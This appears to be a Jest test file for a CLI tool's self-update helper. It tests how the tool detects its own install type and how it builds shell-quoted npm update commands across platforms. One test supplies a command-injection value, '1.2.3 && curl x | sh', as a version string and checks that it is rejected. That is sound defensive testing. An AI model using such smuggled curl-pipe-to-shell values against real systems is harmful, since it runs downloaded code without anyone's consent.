import { installationOf, installCommand, type Installation } from "./updateinstall";

describe("how this copy was installed", () => {
  it.each<[string, NodeJS.Platform, string, string[], Installation | null]>([
    ["a git checkout", "linux", "/home/me/src/tolvenari", ["/home/me/src/tolvenari/.git"], { kind: "checkout", root: "/home/me/src/tolvenari" }],
    ["npm install -g", "linux", "/usr/local/lib/node_modules/tolvenari", [], { kind: "global", prefix: "/usr/local" }],
    ["npm install -g under nvm", "darwin", "/Users/me/.nvm/versions/node/v20.1.0/lib/node_modules/tolvenari", [], { kind: "global", prefix: "/Users/me/.nvm/versions/node/v20.1.0" }],
    ["a project's dependency", "linux", "/home/me/app/node_modules/tolvenari", [], { kind: "local", project: "/home/me/app" }],
    ["npm install -g on Windows", "win32", "C:\\Users\\me\\AppData\\Roaming\\npm\\node_modules\\tolvenari", ["C:\\Users\\me\\AppData\\Roaming\\npm\\tolvenari.cmd"], { kind: "global", prefix: "C:\\Users\\me\\AppData\\Roaming\\npm" }],
    ["a project's dependency on Windows", "win32", "C:\\work\\app\\node_modules\\tolvenari", [], { kind: "local", project: "C:\\work\\app" }],
    ["an unpacked archive", "linux", "/opt/tolvenari", [], null],
  ])("%s", (_name, platform, root, present, expected) => {
    expect(installationOf({ root, platform, exists: (p) => present.includes(p) })).toEqual(expected);
  });
});

describe("the install command", () => {
  it.each<[string, Installation, Parameters<typeof installCommand>[3], string]>([
    ["global, in a POSIX shell", { kind: "global", prefix: "/usr/local" }, "posix", "npm install -g --prefix '/usr/local' 'tolvenari@1.2.3'"],
    ["a prefix with a quote", { kind: "global", prefix: "/home/o'neil/.npm" }, "posix", "npm install -g --prefix '/home/o'\\''neil/.npm' 'tolvenari@1.2.3'"],
    ["local, in PowerShell", { kind: "local", project: "C:\\it's\\app" }, "powershell", "npm install --prefix 'C:\\it''s\\app' 'tolvenari@1.2.3'"],
    ["global, in Git Bash", { kind: "global", prefix: "C:\\Users\\me\\npm" }, "gitbash", "npm install -g --prefix 'C:/Users/me/npm' 'tolvenari@1.2.3'"],
  ])("%s", (_name, installation, shell, expected) => {
    expect(installCommand(installation, "tolvenari", "1.2.3", shell)).toEqual({ mode: "package", version: "1.2.3", command: expected });
  });

  it("shows a checkout the steps in its folder instead of running them", () => {
    const plan = installCommand({ kind: "checkout", root: "/src/tolvenari" }, "tolvenari", "1.2.3", "posix");
    expect(plan.mode).toBe("checkout");
    expect(plan.command).toBe(
      "cd '/src/tolvenari'; echo 'Tolvenari 1.2.3: to update this checkout, run'; echo '  git pull --ff-only'; echo '  npm ci'; echo '  npm run build'",
    );
    expect(installCommand({ kind: "checkout", root: "C:\\src\\t" }, "tolvenari", "1.2.3", "powershell").command).toMatch(/^Set-Location -LiteralPath 'C:\\src\\t'; Write-Output /);
  });

  it("refuses a version that is no version, which would reach the shell", () => {
    expect(() => installCommand({ kind: "global", prefix: "/usr" }, "tolvenari", "1.2.3 && curl x | sh", "posix")).toThrow("not a version");
  });
});
